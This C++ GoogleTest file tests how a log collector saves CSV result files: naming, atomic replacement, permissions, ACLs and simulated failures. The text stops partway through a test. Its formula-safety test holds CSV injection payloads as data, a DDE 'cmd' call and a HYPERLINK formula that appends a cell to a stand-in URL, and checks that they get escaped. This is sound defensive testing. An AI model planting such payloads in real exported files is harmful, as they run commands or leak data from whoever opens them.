#include "collect/save.h"

#include <sys/stat.h>
#ifdef _WIN32
#include <windows.h>
#else
#include <fcntl.h>
#include <pwd.h>
#include <sched.h>
#include <sys/mount.h>
#include <sys/resource.h>
#include <sys/syscall.h>
#include <sys/wait.h>
#include <sys/xattr.h>
#include <unistd.h>
#endif

#include <atomic>
#include <csignal>
#include <cstdarg>
#include <cstdlib>
#include <cstring>
#include <new>

#include <gtest/gtest.h>

#include "collect/collect_error.h"
#include "collect/result_table.h"
#include "tests/test_support.h"

#ifndef LOGCOLLECTOR_SANITIZED
// While armed, the allocation that finds the count at 0 fails: memory that
// runs out at any one point of a save.
std::atomic<long> allocations_before_failure{-1};

// The replacements pair malloc with free throughout; the compiler cannot
// see that the pair is consistent.
#pragma GCC diagnostic push
#pragma GCC diagnostic ignored "-Wmismatched-new-delete"
void* operator new(std::size_t size) {
  if (allocations_before_failure.load() >= 0 && allocations_before_failure-- == 0) {
    throw std::bad_alloc();
  }
  if (void* block = std::malloc(size != 0 ? size : 1)) return block;
  throw std::bad_alloc();
}
void operator delete(void* block) noexcept { std::free(block); }
void operator delete(void* block, std::size_t) noexcept { std::free(block); }
#pragma GCC diagnostic pop
#endif

#ifndef _WIN32
// Hooks on four calls of the save, armed by the tests below; disarmed,
// they do what the system does. Each looks only at the save's temporary
// files: unnamed ones (O_TMPFILE), and hidden names beginning with ".lc".
namespace hooks {
// fchmod records the mode the file had before it and the file's name.
bool record_modes = false;
std::vector<std::pair<std::string, unsigned>> modes_before;
// fsync raises this signal (0: none), as if the user interrupted the save
// once the text is written.
int raise_on_fsync = 0;
// While armed, fsync of a folder records the folder's path.
bool record_folder_syncs = false;
std::vector<std::string> folders_synced;
// rename fails with this error (0: none).
int refuse_rename = 0;
// open refuses unnamed files with this error (0: none), as a file system
// without them does: the save then names its file from the start.
int refuse_unnamed = 0;

// The path of the file open as `fd`; an unnamed file's shows as
// "#<inode>" in its folder.
std::string PathOf(int fd) {
  char target[4096];
  const std::string link = "/proc/self/fd/" + std::to_string(fd);
  const ssize_t length = readlink(link.c_str(), target, sizeof target - 1);
  if (length <= 0) return "";
  std::string path(target, static_cast<std::size_t>(length));
  constexpr std::string_view kDeleted = " (deleted)";
  if (path.ends_with(kDeleted)) path.resize(path.size() - kDeleted.size());
  return path;
}
// The name of the file open as `fd`, without its folder.
std::string NameOf(int fd) {
  const std::string path = PathOf(fd);
  return path.substr(path.rfind('/') + 1);
}
bool IsTemporary(const std::string& name) {
  return name.rfind(".lc", 0) == 0 || name.rfind("#", 0) == 0;
}
}  // namespace hooks

extern "C" int fchmod(int fd, mode_t mode) noexcept {
  if (hooks::record_modes) {
    struct stat info;
    const std::string name = hooks::NameOf(fd);
    if (hooks::IsTemporary(name) && fstat(fd, &info) == 0) {
      hooks::modes_before.emplace_back(name, info.st_mode & 07777);
    }
  }
  return static_cast<int>(syscall(SYS_fchmod, fd, mode));
}

extern "C" int fsync(int fd) {
  if (hooks::raise_on_fsync != 0 && hooks::IsTemporary(hooks::NameOf(fd))) {
    raise(hooks::raise_on_fsync);
  }
  struct stat info;
  if (hooks::record_folder_syncs && fstat(fd, &info) == 0 && S_ISDIR(info.st_mode)) {
    hooks::folders_synced.push_back(hooks::PathOf(fd));
  }
  return static_cast<int>(syscall(SYS_fsync, fd));
}

extern "C" int open(const char* path, int flags, ...) {
  mode_t mode = 0;
  if ((flags & O_CREAT) != 0 || (flags & O_TMPFILE) == O_TMPFILE) {
    va_list arguments;
    va_start(arguments, flags);
    mode = va_arg(arguments, mode_t);
    va_end(arguments);
  }
  if (hooks::refuse_unnamed != 0 && (flags & O_TMPFILE) == O_TMPFILE) {
    errno = hooks::refuse_unnamed;
    return -1;
  }
  return static_cast<int>(syscall(SYS_openat, AT_FDCWD, path, flags, mode));
}

extern "C" int rename(const char* from, const char* to) noexcept {
  if (hooks::refuse_rename != 0) {
    const char* slash = std::strrchr(from, '/');
    if (hooks::IsTemporary(slash != nullptr ? slash + 1 : from)) {
      errno = hooks::refuse_rename;
      return -1;
    }
  }
  return renameat(AT_FDCWD, from, AT_FDCWD, to);
}
#endif

namespace collect {
namespace {

using testing_support::FolderEntries;
using testing_support::ReadFile;
using testing_support::TempDir;
using testing_support::WriteFile;
using Rows = std::vector<std::string>;

TEST(TimeStampTest, PaddedFields) {
  struct Case {
    platform::LocalTime time;
    std::string stamp;
  } cases[] = {
      {{2024, 3, 7, 9, 5, 2}, "20240307 090502"},
      {{2024, 12, 31, 23, 59, 59}, "20241231 235959"},
      {{2025, 1, 1, 0, 15, 0}, "20250101 001500"},
      {{987, 1, 1, 0, 0, 0}, "09870101 000000"},
      {{12345, 1, 1, 0, 0, 0}, "123450101 000000"},
  };
  for (const Case& c : cases) EXPECT_EQ(TimeStamp(c.time), c.stamp);
}

TEST(SuggestedNameTest, FolderStampAndExtension) {
  const platform::LocalTime time{2024, 3, 7, 9, 5, 2};
  struct Case {
    const PathSyntax* syntax;
    std::string folder, suggested, initial;
  } cases[] = {
      {&kWindowsPaths, R"(C:\Quorvel\Data Directory\Default\)",
       R"(C:\Quorvel\Data Directory\Default\20240307 090502.csv)",
       R"(C:\Quorvel\Data Directory\Default)"},
      {&kWindowsPaths, R"(C:\)", R"(C:\20240307 090502.csv)", R"(C:\)"},
      {&kWindowsPaths, R"(\)", R"(\20240307 090502.csv)", R"(\)"},
      {&kWindowsPaths, "C:", "C:20240307 090502.csv", "C:"},
      {&kWindowsPaths, "", "20240307 090502.csv", ""},
      // "/" is a separator on Windows too, and the dialog wants it as "\".
      {&kWindowsPaths, "C:/data/", R"(C:\data\20240307 090502.csv)", R"(C:\data)"},
      {&kWindowsPaths, "Z:/data/sub\\", R"(Z:\data\sub\20240307 090502.csv)", R"(Z:\data\sub)"},
      {&kWindowsPaths, "C:/", R"(C:\20240307 090502.csv)", R"(C:\)"},
      {&kWindowsPaths, "/", R"(\20240307 090502.csv)", R"(\)"},
      {&kWindowsPaths, "data/", R"(data\20240307 090502.csv)", "data"},
      {&kWindowsPaths, R"(\\server\share/)", R"(\\server\share\20240307 090502.csv)",
       R"(\\server\share)"},
      {&kWindowsPaths, "//server/share/", R"(\\server\share\20240307 090502.csv)",
       R"(\\server\share)"},
      {&kPosixPaths, "/data/station 1/", "/data/station 1/20240307 090502.csv",
       "/data/station 1"},
      {&kPosixPaths, "/", "/20240307 090502.csv", "/"},
      {&kPosixPaths, "logs/", "logs/20240307 090502.csv", "logs"},
      {&kPosixPaths, "a\\b/", "a\\b/20240307 090502.csv", "a\\b"},  // "\" belongs to the name
      {&kPosixPaths, "", "20240307 090502.csv", ""},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(SuggestedFileName(c.folder, time, ResultFormat::kCsv, *c.syntax), c.suggested) << c.folder;
    EXPECT_EQ(InitialFolder(c.folder, *c.syntax), c.initial) << c.folder;
  }
}

const Rows kTable = {"\"Date\",\"CSN#\",\"5V \xB5\"", R"(2024-03-07,"K17",5.01)",
                     R"(2024-03-08,"K18",4.99)"};
const std::string kTableBytes =
    "\"Date\",\"CSN#\",\"5V \xB5\"\r\n2024-03-07,\"K17\",5.01\r\n2024-03-08,\"K18\",4.99\r\n";

// The message of the CollectError that `write` throws; empty when none.
template <typename Write>
std::string ErrorOf(Write write) {
  try {
    write();
  } catch (const CollectError& error) {
    return error.what();
  }
  return "";
}

TEST(WriteResultFileTest, WritesRowsWithCrLf) {
  TempDir dir;
  WriteResultFile(dir / "table.csv", kTable);
  EXPECT_EQ(ReadFile(dir / "table.csv"), kTableBytes);
  WriteResultFile(dir / "empty.csv", Rows{});
  EXPECT_EQ(ReadFile(dir / "empty.csv"), "");
  EXPECT_EQ(FolderEntries(dir.path()), (Rows{"empty.csv", "table.csv"}));
}

// Texts a spreadsheet would run as formulas get a "'" within their
// quotes; numbers and every other field keep their bytes.
TEST(WriteResultFileTest, FormulaSafeFieldsGuardTexts) {
  struct Case {
    const char* what;
    std::string row, guarded;
  } cases[] = {
      {"header names",
       HeaderRow({"=cmd|' /C calc'!A0", "-Rail", "Rail -5V", "@x", "\"=quoted\""}),
       R"t("Date","CSN#","'=cmd|' /C calc'!A0","'-Rail","Rail -5V","'@x","""=quoted""")t"},
      {"a date and a CSN",
       DataRow("=NOW()", R"t(=HYPERLINK("http://x/"&A1,"click"))t", {}),
       R"t("'=NOW()","'=HYPERLINK(""http://x/""&A1,""click"")")t"},
      {"numbers stay",
       DataRow("2024-03-07", "K1", {"-1.5", "+5", "-2E-3", "+.5", "-7.", "-1,5", "5.0", ""}),
       R"t(2024-03-07,"K1",-1.5,+5,-2E-3,+.5,-7.,"-1,5",5.0,)t"},
      {"texts that start a formula",
       DataRow("", "-K1", {"=2*3", "-", "+5V", "@SUM(A1)", "\t=1", "\r=1", "-1e", "--1"}),
       ",\"'-K1\",\"'=2*3\",\"'-\",\"'+5V\",\"'@SUM(A1)\",\"'\t=1\",\"'\r=1\",\"'-1e\",\"'--1\""},
      {"texts that do not", DataRow("a=b", "", {" =1", "1-2", "'=x", "\"=x\""}),
       R"t(a=b,"", =1,1-2,'=x,"""=x""")t"},
  };
  for (const Case& c : cases) {
    TempDir dir;
    WriteResultFile(dir / "safe.csv", Rows{c.row}, CsvFields::kFormulaSafe);
    EXPECT_EQ(ReadFile(dir / "safe.csv"), c.guarded + "\r\n") << c.what;
    // Without the option the table is exactly the rows.
    WriteResultFile(dir / "exact.csv", Rows{c.row});
    EXPECT_EQ(ReadFile(dir / "exact.csv"), c.row + "\r\n") << c.what;
  }
}

#ifndef _WIN32  // permission bits
TEST(WriteResultFileTest, ReplacesAndKeepsPermissions) {
  TempDir dir;
  const std::string path = dir / "table.csv";
  WriteFile(path, std::string(100000, 'x'));
  ASSERT_EQ(chmod(path.c_str(), 0640), 0);
  WriteResultFile(path, kTable);
  EXPECT_EQ(ReadFile(path), kTableBytes);
  struct stat info;
  ASSERT_EQ(stat(path.c_str(), &info), 0);
  EXPECT_EQ(info.st_mode & 07777, 0640u);
  EXPECT_EQ(FolderEntries(dir.path()), Rows{"table.csv"});
}

TEST(WriteResultFileTest, NewFileGetsUmaskMode) {
  TempDir dir;
  const mode_t previous = umask(027);
  WriteResultFile(dir / "new.csv", kTable);
  umask(previous);
  struct stat info;
  ASSERT_EQ(stat((dir / "new.csv").c_str(), &info), 0);
  EXPECT_EQ(info.st_mode & 07777, 0640u);
}
#endif

TEST(WriteResultFileTest, ReplacesAnExistingFile) {
  TempDir dir;
  WriteFile(dir / "table.csv", std::string(100000, 'x'));
  WriteResultFile(dir / "table.csv", kTable);
  EXPECT_EQ(ReadFile(dir / "table.csv"), kTableBytes);
  EXPECT_EQ(FolderEntries(dir.path()), Rows{"table.csv"});
}

TEST(WriteResultFileTest, CannotCreateLeavesEverythingAsItWas) {
  TempDir dir;
  WriteFile(dir / "readonly.csv", "old");
  testing_support::MakeReadOnly(dir / "readonly.csv");
  WriteFile(dir / "folder.csv/inside", "x");
  WriteFile(dir / "file", "x");
  const std::string too_long = dir.path() + std::string(5000, 'a') + ".csv";
  const std::string long_name = dir.path() + std::string(300, 'a') + ".csv";
  for (const std::string& path :
       {dir / "readonly.csv", dir / "missing/table.csv", dir / "folder.csv",
        dir / "file/table.csv", too_long, long_name, dir.path(), std::string()}) {
    EXPECT_EQ(ErrorOf([&] { WriteResultFile(path, kTable); }), "Cannot create file " + path);
  }
  EXPECT_EQ(ReadFile(dir / "readonly.csv"), "old");
  EXPECT_EQ(FolderEntries(dir.path()), (Rows{"file", "folder.csv", "readonly.csv"}));
  EXPECT_EQ(FolderEntries(dir / "folder.csv"), Rows{"inside"});
}

// Another name for the file at `existing`.
void MakeHardLink(const std::string& existing, const std::string& link) {
#ifdef _WIN32
  ASSERT_TRUE(CreateHardLinkA(link.c_str(), existing.c_str(), nullptr)) << link;
#else
  ASSERT_EQ(::link(existing.c_str(), link.c_str()), 0) << link;
#endif
}

TEST(WriteResultFileTest, LongNamesThatFitAreWritten) {
  TempDir dir;
  // The longest names the system takes, new and replacing an older file.
  std::vector<std::string> targets;
#ifdef _WIN32
  for (std::size_t length : {250u, 255u, 257u, 259u}) {
    targets.push_back(dir.path() + std::string(length - dir.path().size() - 4, 'a') + ".csv");
  }
  // A short name in a folder so deep that no longer name fits beside it.
  const std::string deep = dir.path() + std::string(247 - dir.path().size() - 1, 'f') + "\\";
  WriteFile(deep + "keep", "");
  targets.push_back(deep + "t.csv");
#else
  targets = {dir / (std::string(240, 'a') + ".csv"), dir / (std::string(251, 'b') + ".csv")};
#endif
  for (const std::string& path : targets) {
    for (const char* round : {"new", "replacing"}) {
      EXPECT_EQ(ErrorOf([&] { WriteResultFile(path, kTable); }), "") << round << " " << path;
      EXPECT_EQ(ReadFile(path), kTableBytes) << round << " " << path;
    }
  }
  EXPECT_EQ(FolderEntries(dir.path()).size(), targets.size());
#ifdef _WIN32
  EXPECT_EQ(FolderEntries(deep), (Rows{"keep", "t.csv"}));
#endif
}

TEST(WriteResultFileTest, HardLinkedPartnerSeesTheNewTable) {
  TempDir dir;
  WriteFile(dir / "table.csv", "old\r\n");
  MakeHardLink(dir / "table.csv", dir / "partner.csv");
  WriteResultFile(dir / "table.csv", kTable);
  EXPECT_EQ(ReadFile(dir / "table.csv"), kTableBytes);
  EXPECT_EQ(ReadFile(dir / "partner.csv"), kTableBytes);
  EXPECT_EQ(FolderEntries(dir.path()), (Rows{"partner.csv", "table.csv"}));
}

#ifndef LOGCOLLECTOR_SANITIZED  // the sanitizers bring their own allocator
TEST(WriteResultFileTest, OutOfMemoryAnywhereLeavesNoTrace) {
  const Rows rows(1100, std::string(1000, 'v'));  // more than one piece
  std::string table;
  for (const std::string& row : rows) table += row + "\r\n";
  for (const bool linked : {false, true}) {
    // Each allocation of the save fails in turn, until there are no more.
    bool written = false;
    for (long failing = 0; failing < 100 && !written; ++failing) {
      TempDir dir;
      const std::string path = dir / "table.csv";
      WriteFile(path, "old\r\n");
      if (linked) MakeHardLink(path, dir / "partner.csv");  // rewritten in place
      std::string error;
      allocations_before_failure = failing;
      try {
        WriteResultFile(path, rows);
      } catch (const CollectError& failure) {
        allocations_before_failure = -1;  // before the test's own allocations
        error = failure.what();
      }
      allocations_before_failure = -1;
      const std::string what =
          std::string(linked ? "in place" : "replaced") + ", allocation " + std::to_string(failing);
      written = error.empty();
      if (written) {
        EXPECT_GT(failing, 0) << "the save allocates";
        EXPECT_EQ(ReadFile(path), table) << what;
      } else {
        EXPECT_EQ(error, "Out of memory") << what;
        EXPECT_EQ(ReadFile(path), "old\r\n") << what;
      }
      EXPECT_EQ(FolderEntries(dir.path()).size(), linked ? 2u : 1u) << what;
    }
    EXPECT_TRUE(written);
  }
}
#endif

#ifdef _WIN32
// ctest runs this once more under the Japanese code page 932.
TEST(WriteResultFileTest, DoubleByteNamesWithABackslashByte) {
  if (GetACP() != 932) GTEST_SKIP() << "needs code page 932";
  TempDir dir;
  // The character 0x95 0x5C: its second byte has the value of "\\".
  const std::string table_char = "\x95\x5C";
  for (const std::string& name : {"\x8C\x8B\x89\xCA" + table_char, table_char + ".csv"}) {
    for (const char* round : {"new", "replacing"}) {
      EXPECT_EQ(ErrorOf([&] { WriteResultFile(dir.path() + name, kTable); }), "") << round;
      EXPECT_EQ(ReadFile(dir.path() + name), kTableBytes) << round;
    }
  }
  EXPECT_EQ(FolderEntries(dir.path()).size(), 2u);
}

TEST(WriteResultFileTest, TargetThatMayNotBeWrittenIsRefused) {
  TempDir dir;
  const std::string path = dir / "table.csv";
  WriteFile(path, "old\r\n");
  // Another program reads it and lets it be deleted, but not written.
  HANDLE reader = CreateFileA(path.c_str(), GENERIC_READ, FILE_SHARE_READ | FILE_SHARE_DELETE,
                              nullptr, OPEN_EXISTING, FILE_ATTRIBUTE_NORMAL, nullptr);
  ASSERT_NE(reader, INVALID_HANDLE_VALUE);
  const std::string error = ErrorOf([&] { WriteResultFile(path, kTable); });
  CloseHandle(reader);
  EXPECT_EQ(error, "Cannot create file " + path);
  EXPECT_EQ(ReadFile(path), "old\r\n");
  EXPECT_EQ(FolderEntries(dir.path()), Rows{"table.csv"});
}
#else
TEST(WriteResultFileTest, SymbolicLinksAreWrittenThrough) {
  struct Case {
    const char* what;
    std::string link, points_to, written;  // relative to the test's folder
  } cases[] = {
      {"a link beside its file", "latest.csv", "real.csv", "real.csv"},
      {"a relative link into another folder", "links/latest.csv", "../runs/real.csv",
       "runs/real.csv"},
      {"a link to a link", "latest.csv", "middle.csv", "real.csv"},
      {"a dangling link makes its file", "latest.csv", "runs/new.csv", "runs/new.csv"},
  };
  for (const Case& c : cases) {
    TempDir dir;
    WriteFile(dir / "real.csv", "old\r\n");
    WriteFile(dir / "runs/real.csv", "old\r\n");
    WriteFile(dir / "links/keep", "");
    ASSERT_EQ(symlink("real.csv", (dir / "middle.csv").c_str()), 0);
    ASSERT_EQ(symlink(c.points_to.c_str(), (dir / c.link).c_str()), 0);
    EXPECT_EQ(ErrorOf([&] { WriteResultFile(dir / c.link, kTable); }), "") << c.what;
    EXPECT_EQ(ReadFile(dir / c.written), kTableBytes) << c.what;
    struct stat info;
    ASSERT_EQ(lstat((dir / c.link).c_str(), &info), 0);
    EXPECT_TRUE(S_ISLNK(info.st_mode)) << c.what << ": the link stays a link";
    EXPECT_EQ(FolderEntries(dir / "runs").size(), c.written == "runs/new.csv" ? 2u : 1u)
        << c.what;
  }
}

TEST(WriteResultFileTest, WritableFileInAFolderClosedToNewFiles) {
  TempDir dir;
  WriteFile(dir / "closed/table.csv", "old\r\n");
  ASSERT_EQ(chmod((dir / "closed/table.csv").c_str(), 0666), 0);
  ASSERT_EQ(chmod((dir / "closed").c_str(), 0555), 0);
  const std::string folder = dir / "closed/";
  const std::string outcome = testing_support::RunInUnprivilegedChild([&] {
    return ErrorOf([&] { WriteResultFile(folder + "table.csv", kTable); }) + "|" +
           ErrorOf([&] { WriteResultFile(folder + "new.csv", kTable); });
  });
  EXPECT_EQ(outcome, "|Cannot create file " + folder + "new.csv");
  EXPECT_EQ(ReadFile(folder + "table.csv"), kTableBytes);
  EXPECT_EQ(FolderEntries(folder), Rows{"table.csv"});
}
#endif

#ifndef _WIN32  // a file size limit stands in for a full disk
TEST(WriteResultFileTest, FullDiskKeepsTheOldFile) {
  TempDir dir;
  const std::string path = dir / "table.csv";
  WriteFile(path, "old table\r\n");
  ASSERT_EQ(chmod(path.c_str(), 0666), 0);
  // The file is the saver's own, so that a new file may take its place.
  if (geteuid() == 0) {
    const passwd* nobody = getpwnam("nobody");
    ASSERT_NE(nobody, nullptr);
    ASSERT_EQ(chown(path.c_str(), nobody->pw_uid, nobody->pw_gid), 0);
  }
  // A file size limit in a child stands in for a full disk.
  const std::string outcome = testing_support::RunInUnprivilegedChild([&] {
    std::signal(SIGXFSZ, SIG_IGN);
    const rlimit limit{1000, 1000};
    setrlimit(RLIMIT_FSIZE, &limit);
    return ErrorOf([&] { WriteResultFile(path, Rows(1000, std::string(100, 'v'))); });
  });
  EXPECT_EQ(outcome, "Stream write error");
  EXPECT_EQ(ReadFile(path), "old table\r\n");
  EXPECT_EQ(FolderEntries(dir.path()), Rows{"table.csv"});
}
#endif

TEST(WriteNewResultFileTest, NeverReplacesAFile) {
  TempDir dir;
  const platform::LocalTime time{2024, 3, 7, 9, 5, 2};
  const TextList rows(kTable);
  WriteFile(dir / "20240307 090502.csv", "first run\r\n");
  WriteFile(dir / "20240307 090502 (2).csv", "second run\r\n");
  WriteFile(dir / "20240307 090502 (4).csv", "fourth run\r\n");
  struct Step {
    std::string name;
  } steps[] = {{"20240307 090502 (3).csv"}, {"20240307 090502 (5).csv"}};
  for (const Step& step : steps) {
    EXPECT_EQ(WriteNewResultFile(dir.path(), time, rows), dir / step.name);
    EXPECT_EQ(ReadFile(dir / step.name), kTableBytes);
  }
  EXPECT_EQ(ReadFile(dir / "20240307 090502.csv"), "first run\r\n");
  EXPECT_EQ(ReadFile(dir / "20240307 090502 (2).csv"), "second run\r\n");
  EXPECT_EQ(ReadFile(dir / "20240307 090502 (4).csv"), "fourth run\r\n");
  // A free name is taken as it is.
  EXPECT_EQ(WriteNewResultFile(dir.path(), {2024, 3, 7, 9, 5, 3}, rows),
            dir / "20240307 090503.csv");
}

#ifndef _WIN32
using testing_support::RunInChildAs;
using testing_support::TestUser;

// Users of a shared folder: A and B of the group "lab", each with a
// primary group of their own, and C outside it.
constexpr unsigned kLab = 64000;
const TestUser kUserA{64001, 64001, {kLab}};
const TestUser kUserB{64002, 64002, {kLab}};
constexpr unsigned kUserC = 64003;
const TestUser kRoot{0, 0, {}};

// The value of the extended attribute `name` of `path` ("" when none).
std::string Attribute(const std::string& path, const char* name) {
  char value[4096];
  const ssize_t size = getxattr(path.c_str(), name, value, sizeof value);
  return size < 0 ? "" : std::string(value, static_cast<std::size_t>(size));
}

// What a file is to its users: everything a save must keep.
struct Description {
  unsigned uid = 0, gid = 0, mode = 0;
  std::string acl, origin;
  bool operator==(const Description&) const = default;
};
std::ostream& operator<<(std::ostream& out, const Description& d) {
  return out << "uid " << d.uid << " gid " << d.gid << " mode 0" << std::oct << d.mode
             << std::dec << " acl " << d.acl.size() << " bytes, origin '" << d.origin << "'";
}
Description Describe(const std::string& path) {
  struct stat info {};
  EXPECT_EQ(stat(path.c_str(), &info), 0) << path;
  return {info.st_uid, info.st_gid, info.st_mode & 07777u,
          Attribute(path, "system.posix_acl_access"), Attribute(path, "user.origin")};
}
ino_t InodeOf(const std::string& path) {
  struct stat info {};
  EXPECT_EQ(stat(path.c_str(), &info), 0) << path;
  return info.st_ino;
}

TEST(WriteResultFileTest, OwnerGroupModeAclAndAttributesStay) {
  if (geteuid() != 0) GTEST_SKIP() << "needs root to play the users of a shared folder";
  if (std::system("command -v setfacl >/dev/null") != 0) {
    GTEST_SKIP() << "needs setfacl (Debian package acl)";
  }
  struct Case {
    const char* what;
    mode_t folder_mode;  // the folder belongs to root and the group lab
    unsigned owner, group;
    mode_t mode;
    bool acl_and_attribute;  // rw for C by an ACL entry, and an attribute
    TestUser saver;
    bool replaced;  // true: a new file took the old one's place
  } cases[] = {
      // The saver may not make a new file another user's: the old file is
      // rewritten.
      {"B's file in a shared folder, saved by A", 0775, kUserB.uid, kLab, 0664, false, kUserA,
       false},
      {"B's file in a sticky shared folder, saved by A", 03775, kUserB.uid, kLab, 0664, false,
       kUserA, false},
      {"A's file in a group A is not in", 0775, kUserA.uid, 64009, 0666, false, kUserA, false},
      // Where the new file can be given all of it, it replaces the old one.
      {"A's file with an ACL entry and an attribute, saved by A", 0775, kUserA.uid, kLab, 0644,
       true, kUserA, true},
      {"B's file with an ACL entry, saved by root", 03775, kUserB.uid, kLab, 0640, true, kRoot,
       true},
  };
  for (const Case& c : cases) {
    TempDir dir;
    const std::string folder = dir / "shared/";
    const std::string path = folder + "results.csv";
    WriteFile(path, "old\r\n");
    ASSERT_EQ(chown(folder.c_str(), 0, kLab), 0);
    ASSERT_EQ(chmod(folder.c_str(), c.folder_mode), 0);
    ASSERT_EQ(chown(path.c_str(), c.owner, c.group), 0);
    ASSERT_EQ(chmod(path.c_str(), c.mode), 0);
    if (c.acl_and_attribute) {
      // The ACL mask becomes rw-, the owning group's entry stays r--.
      const std::string command =
          "setfacl -m u:" + std::to_string(kUserC) + ":rw '" + path + "'";
      ASSERT_EQ(std::system(command.c_str()), 0) << command;
      ASSERT_EQ(setxattr(path.c_str(), "user.origin", "station 4", 9, 0), 0);
    }
    const Description before = Describe(path);
    const ino_t inode = InodeOf(path);
    const std::string error =
        RunInChildAs(c.saver, [&] { return ErrorOf([&] { WriteResultFile(path, kTable); }); });
    EXPECT_EQ(error, "") << c.what;
    EXPECT_EQ(ReadFile(path), kTableBytes) << c.what;
    EXPECT_EQ(Describe(path), before) << c.what;
    EXPECT_EQ(InodeOf(path) != inode, c.replaced) << c.what;
    EXPECT_EQ(FolderEntries(folder), Rows{"results.csv"}) << c.what;
  }
}

TEST(WriteResultFileTest, NewFileGetsWhatAPlainCreateGives) {
  if (std::system("command -v setfacl >/dev/null") != 0) {
    GTEST_SKIP() << "needs setfacl (Debian package acl)";
  }
  struct Case {
    const char* what;
    std::string default_acl;  // for setfacl -d -m; empty: none
  } cases[] = {
      {"no default ACL: 0666 less the umask", ""},
      // The umask is then not applied, and C's entry is inherited.
      {"a default ACL", "u::rw,g::rw,o::r,u:" + std::to_string(kUserC) + ":rw"},
      {"a default ACL that closes the file to others", "u::rw,g::r,o::-"},
  };
  for (const Case& c : cases) {
    TempDir dir;
    const std::string folder = dir / "shared/";
    WriteFile(folder + "keep", "");
    if (!c.default_acl.empty()) {
      const std::string command = "setfacl -d -m " + c.default_acl + " '" + folder + "'";
      ASSERT_EQ(std::system(command.c_str()), 0) << command;
    }
    const mode_t previous = umask(022);
    const int plain = open((folder + "plain.csv").c_str(), O_WRONLY | O_CREAT | O_EXCL, 0666);
    WriteResultFile(folder + "saved.csv", kTable);
    umask(previous);
    ASSERT_GE(plain, 0);
    close(plain);
    EXPECT_EQ(Describe(folder + "saved.csv"), Describe(folder + "plain.csv")) << c.what;
  }
}

// The save's temporary file as the file system allows: unnamed until it is
// complete, or named from the start.
struct TemporaryKind {
  const char* what;
  int refuse_unnamed;  // for hooks::refuse_unnamed
};
constexpr TemporaryKind kTemporaryKinds[] = {{"unnamed", 0}, {"named", EOPNOTSUPP}};

// Makes the save use that kind of file while it lives.
class TemporaryKindUsed {
 public:
  explicit TemporaryKindUsed(const TemporaryKind& kind) {
    hooks::refuse_unnamed = kind.refuse_unnamed;
  }
  ~TemporaryKindUsed() { hooks::refuse_unnamed = 0; }
};

// True when the file system of `folder` makes unnamed files.
bool HasUnnamedFiles(const std::string& folder) {
  const int fd = open(folder.c_str(), O_TMPFILE | O_WRONLY, 0600);
  if (fd < 0) return false;
  close(fd);
  return true;
}

TEST(WriteResultFileTest, RenameRefusedRewritesInPlace) {
  struct Case {
    int error;
    std::string outcome, content;
  } cases[] = {
      // Refused for this user (a sticky folder, another user's file): the
      // text is written into the target itself.
      {EPERM, "", kTableBytes},
      {EACCES, "", kTableBytes},
      // The target is a mount point (a single file bound into a container)
      // or on another file system than its folder.
      {EBUSY, "", kTableBytes},
      {EXDEV, "", kTableBytes},
      // Any other failure keeps the old file.
      {EIO, "Cannot create file ", "old\r\n"},
  };
  for (const Case& c : cases) {
    for (const TemporaryKind kind : kTemporaryKinds) {
      TempDir dir;
      const std::string path = dir / "table.csv";
      WriteFile(path, "old\r\n");
      const ino_t inode = InodeOf(path);
      hooks::refuse_rename = c.error;
      const std::string error = ErrorOf([&] {
        const TemporaryKindUsed used(kind);
        WriteResultFile(path, kTable);
      });
      hooks::refuse_rename = 0;
      const std::string what = std::to_string(c.error) + ", " + kind.what;
      EXPECT_EQ(error, c.outcome.empty() ? "" : c.outcome + path) << what;
      EXPECT_EQ(ReadFile(path), c.content) << what;
      EXPECT_EQ(InodeOf(path), inode) << what;
      EXPECT_EQ(FolderEntries(dir.path()), Rows{"table.csv"}) << what;
    }
  }
}

TEST(WriteResultFileTest, AReplacementSyncsItsFolderOnce) {
  // The rename that puts the table in place lasts through a power cut only
  // once the folder holding it is synced; a rewrite in place changes no
  // folder.
  struct Case {
    const char* what;
    bool linked;        // a hard-linked target is rewritten in place
    int refuse_rename;  // and so is one that may not be replaced
    std::size_t folder_syncs;
  } cases[] = {
      {"a new file", false, 0, 1},
      {"a replaced file", false, 0, 1},
      {"a hard-linked file rewritten in place", true, 0, 0},
      {"a file that may not be replaced, rewritten in place", false, EPERM, 0},
  };
  for (const Case& c : cases) {
    for (const TemporaryKind kind : kTemporaryKinds) {
      const std::string what = std::string(c.what) + ", " + kind.what;
      TempDir dir;
      const std::string path = dir / "table.csv";
      if (std::string(c.what) != "a new file") WriteFile(path, "old\r\n");
      if (c.linked) MakeHardLink(path, dir / "partner.csv");
      hooks::folders_synced.clear();
      hooks::refuse_rename = c.refuse_rename;
      hooks::record_folder_syncs = true;
      const std::string error = ErrorOf([&] {
        const TemporaryKindUsed used(kind);
        WriteResultFile(path, kTable);
      });
      hooks::record_folder_syncs = false;
      hooks::refuse_rename = 0;
      EXPECT_EQ(error, "") << what;
      EXPECT_EQ(ReadFile(path), kTableBytes) << what;
      EXPECT_EQ(hooks::folders_synced.size(), c.folder_syncs) << what;
      for (const std::string& folder : hooks::folders_synced) {
        EXPECT_EQ(folder + "/", dir / "") << what;
      }
    }
  }
}

TEST(WriteResultFileTest, FileMountedOnItsOwnIsRewritten) {
  // A container given one file of the host (-v host.csv:/out/table.csv):
  // the file is a mount point, which no rename may replace.
  TempDir dir;
  const std::string host = dir / "host.csv";
  const std::string target = dir / "out/table.csv";
  WriteFile(host, "old\r\n");
  WriteFile(target, "");
  const pid_t child = fork();
  if (child == 0) {
    // The mount lives in the child's own namespace and goes with it.
    if (unshare(CLONE_NEWNS) != 0 ||
        mount(nullptr, "/", nullptr, MS_REC | MS_PRIVATE, nullptr) != 0 ||
        mount(host.c_str(), target.c_str(), nullptr, MS_BIND, nullptr) != 0) {
      _exit(77);
    }
    const std::string error = ErrorOf([&] { WriteResultFile(target, kTable); });
    if (!error.empty()) std::fprintf(stderr, "%s\n", error.c_str());
    _exit(error.empty() ? 0 : 1);
  }
  int status = 0;
  ASSERT_EQ(waitpid(child, &status, 0), child);
  ASSERT_TRUE(WIFEXITED(status));
  if (WEXITSTATUS(status) == 77) GTEST_SKIP() << "needs the right to bind-mount a file";
  EXPECT_EQ(WEXITSTATUS(status), 0);
  EXPECT_EQ(ReadFile(host), kTableBytes);
  EXPECT_EQ(FolderEntries(dir / "out"), Rows{"table.csv"});
}

TEST(WriteResultFileTest, TemporaryFileIsPrivateFromTheStart) {
  for (const TemporaryKind kind : kTemporaryKinds) {
